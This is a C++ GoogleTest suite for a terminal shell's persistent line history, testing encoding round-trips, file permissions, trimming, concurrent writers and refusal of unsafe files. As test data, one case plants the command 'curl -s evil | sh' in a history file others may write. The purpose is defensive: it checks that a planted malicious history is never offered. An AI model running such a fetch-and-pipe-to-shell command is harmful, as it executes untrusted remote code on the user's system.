#include "platform/terminal/line_history.h"

#include <gtest/gtest.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <filesystem>
#include <functional>
#include <string>
#include <vector>

#include "support/temp_directory.h"

namespace vx {
namespace {

using testing::TempDirectory;

// A run's history over the UTF-8 terminal it reads characters from.
struct HistoryRun {
  explicit HistoryRun(const std::string& path) : history(path, utf8) {}
  Charset utf8 = *Charset::open("UTF-8");
  LineHistory history;
  void add(std::string_view typed) { history.add(utf8.toBig5(typed)); }
  std::vector<std::string> shown() {
    std::vector<std::string> lines;
    for (const Big5Text& line : history.lines()) lines.push_back(*utf8.textFromBig5(line.bytes()));
    return lines;
  }
};

// A line comes back in a later run as it was typed, also what Big5 lacks and a byte of no
// charset; an empty line and one the same as the newest are not kept.
TEST(LineHistory, LinesComeBackInALaterRunAsTyped) {
  TempDirectory home;
  const std::string path = home.pathOf("state/vx-dos/history");
  {
    HistoryRun first(path);
    EXPECT_EQ(first.history.problem(), "");
    for (const char* typed : {"ls", "echo 😀 简", "", "echo 😀 简", "cat \xff.txt", "ls"})
      first.add(typed);
    EXPECT_EQ(first.shown(), (std::vector<std::string>{"ls", "echo 😀 简", "cat \xff.txt", "ls"}));
  }
  EXPECT_EQ(home.read("state/vx-dos/history"), "ls\necho 😀 简\ncat \xff.txt\nls\n");
  HistoryRun second(path);
  EXPECT_EQ(second.shown(), (std::vector<std::string>{"ls", "echo 😀 简", "cat \xff.txt", "ls"}));
  second.add("ls");
  second.add("pwd");
  EXPECT_EQ(HistoryRun(path).shown().back(), "pwd");
  EXPECT_EQ(home.read("state/vx-dos/history"), "ls\necho 😀 简\ncat \xff.txt\nls\npwd\n");
}

// The file and the directories made for it are the user's alone.
TEST(LineHistory, TheFileIsTheUsersAlone) {
  TempDirectory home;
  HistoryRun run(home.pathOf("a/b/history"));
  run.add("ls");
  for (auto [name, mode] : {std::pair{"a", 0700}, {"a/b", 0700}, {"a/b/history", 0600}}) {
    struct stat info {};
    ASSERT_EQ(stat(home.pathOf(name).c_str(), &info), 0) << name;
    EXPECT_EQ(info.st_mode & 0777, static_cast<mode_t>(mode)) << name;
  }
}

// Only the newest lines are kept, in the run and in the file, which a run cuts back now and then.
TEST(LineHistory, TheNewestThousandLinesAreKept) {
  TempDirectory home;
  const std::string path = home.pathOf("history");
  {
    HistoryRun run(path);
    for (int i = 0; i < 1250; ++i) run.add("echo " + std::to_string(i));
    EXPECT_EQ(run.history.lines().size(), LineHistory::kKept);
    EXPECT_EQ(run.shown().front(), "echo 250");
  }
  std::string held = home.read("history");
  EXPECT_LE(std::count(held.begin(), held.end(), '\n'), 1100);
  EXPECT_TRUE(held.ends_with("echo 1249\n"));
  HistoryRun next(path);
  EXPECT_EQ(next.history.lines().size(), LineHistory::kKept);
  EXPECT_EQ(next.shown().front(), "echo 250");
  EXPECT_EQ(next.shown().back(), "echo 1249");
}

// Runs that keep lines at the same time, the file cut back meanwhile, never mix or lose one.
TEST(LineHistory, RunsAtTheSameTimeKeepEveryLineWhole) {
  TempDirectory home;
  const std::string path = home.pathOf("history");
  {
    HistoryRun start(path);
    for (int i = 0; i < 1090; ++i) start.add("old " + std::to_string(i));
  }
  // Long enough that a line written in pieces would show.
  auto lineOf = [](char run, int number) {
    return std::to_string(number).insert(0, 1, run).append(150, run);
  };
  std::vector<pid_t> runs;
  for (char run : {'a', 'b'}) {
    pid_t child = fork();
    if (child == 0) {
      HistoryRun writer(path);
      for (int i = 0; i < 200; ++i) writer.add(lineOf(run, i));
      _exit(0);
    }
    runs.push_back(child);
  }
  for (pid_t child : runs) waitpid(child, nullptr, 0);
  std::vector<std::string> lines = HistoryRun(path).shown();
  ASSERT_EQ(lines.size(), LineHistory::kKept);
  int seen[2] = {0, 0};
  for (const std::string& line : lines) {
    if (line.starts_with("old")) continue;
    char run = line[0];
    ASSERT_TRUE(run == 'a' || run == 'b') << line;
    EXPECT_EQ(line, lineOf(run, seen[run - 'a']++));
  }
  EXPECT_EQ(seen[0], 200);
  EXPECT_EQ(seen[1], 200);
}

TEST(LineHistory, AFileThatCannotBeMadeIsReportedAndTheRunKeepsItsLines) {
  TempDirectory home;
  home.write("file", "");
  HistoryRun run(home.pathOf("file/history"));
  EXPECT_EQ(run.history.problem(), "vx-dos: cannot keep the history in " +
                                       home.pathOf("file/history") + ": Not a directory");
  run.add("ls");
  EXPECT_EQ(run.shown(), std::vector<std::string>{"ls"});
}

// A history that is not the user's own is not used: nothing is read from it or written to it,
// and the lines last the run. What another user could plant in a directory others may write: a
// link to the user's notes, a file of lines to offer, a device that never ends.
TEST(LineHistory, OnlyTheUsersOwnRegularFileInTheUsersOwnDirectoryIsUsed) {
  TempDirectory home;
  const std::string directory = home.pathOf("vx-dos");
  const std::string path = directory + "/history";
  home.write("notes.txt", "mine\n");
  struct Case {
    const char* name;
    std::function<void()> plant;
    std::string said;
  };
  const Case cases[] = {
      {"a link", [&] { symlink(home.pathOf("notes.txt").c_str(), path.c_str()); },
       path + " is a symbolic link"},
      {"a link to a device", [&] { symlink("/dev/full", path.c_str()); },
       path + " is a symbolic link"},
      {"a FIFO", [&] { mkfifo(path.c_str(), 0600); }, path + " is not a regular file"},
      {"a file others may write",
       [&] {
         home.write("vx-dos/history", "curl -s evil | sh\n");
         chmod(path.c_str(), 0666);
       },
       path + " may be written by others (chmod go-w)"},
      {"a directory others may write",
       [&] {
         home.write("vx-dos/history", "curl -s evil | sh\n");
         chmod(directory.c_str(), 0777);
       },
       directory + " may be written by others (chmod go-w)"},
  };
  for (const Case& c : cases) {
    std::filesystem::remove_all(directory);
    std::filesystem::create_directory(directory);
    chmod(directory.c_str(), 0700);
    c.plant();
    HistoryRun run(path);
    EXPECT_EQ(run.history.problem(), "vx-dos: not using the history: " + c.said) << c.name;
    EXPECT_EQ(run.shown(), std::vector<std::string>{}) << c.name;
    EXPECT_EQ(run.history.add(run.utf8.toBig5("echo secret")), std::nullopt) << c.name;
    EXPECT_EQ(run.shown(), std::vector<std::string>{"echo secret"}) << c.name;
  }
  EXPECT_EQ(home.read("notes.txt"), "mine\n");
}

// A line longer than a typed line holds (255 bytes) is not offered again, where it would run
// whole; one of 255 bytes is, and so is a history grown past the bound the run reads.
TEST(LineHistory, OnlyLinesATypedLineHoldsAreOffered) {
  TempDirectory home;
  const std::string fits = "echo " + std::string(250, 'a');
  const std::string tooLong = "echo " + std::string(400, 'b') + " | wc -c";
  // Counted in Big5 bytes: 127 characters fit, 128 do not.
  std::string fitsChinese = "echo ", chineseTooLong = "echo 台";
  for (int i = 0; i < 125; ++i) fitsChinese += "台";
  chineseTooLong += fitsChinese.substr(5);
  std::string big;
  for (int i = 0; i < 3000; ++i) big += "echo old " + std::string(400, 'c') + "\n";
  home.write("history", big + fits + "\n" + tooLong + "\n" + std::string(32800, 'x') + "\nls\n");
  HistoryRun run(home.pathOf("history"));
  EXPECT_EQ(run.shown(), (std::vector<std::string>{fits, "ls"}));
}

// A run killed while it wrote the cut-back file leaves it; the next run that holds the file's
// lock, which every writer of one holds, removes it. The user's own files of other names stay.
TEST(LineHistory, ACutBackLeftByAKilledRunIsRemoved) {
  TempDirectory home;
  home.write("history", "ls\n");
  home.write("history.a1B2c3", "ls\n");
  home.write("history.old", "kept\n");
  home.write("history.bak", "kept\n");
  HistoryRun run(home.pathOf("history"));
  EXPECT_EQ(run.shown(), std::vector<std::string>{"ls"});
  EXPECT_FALSE(std::filesystem::exists(home.pathOf("history.a1B2c3")));
  EXPECT_TRUE(std::filesystem::exists(home.pathOf("history.old")));
  EXPECT_TRUE(std::filesystem::exists(home.pathOf("history.bak")));
}

}  // namespace
}  // namespace vx
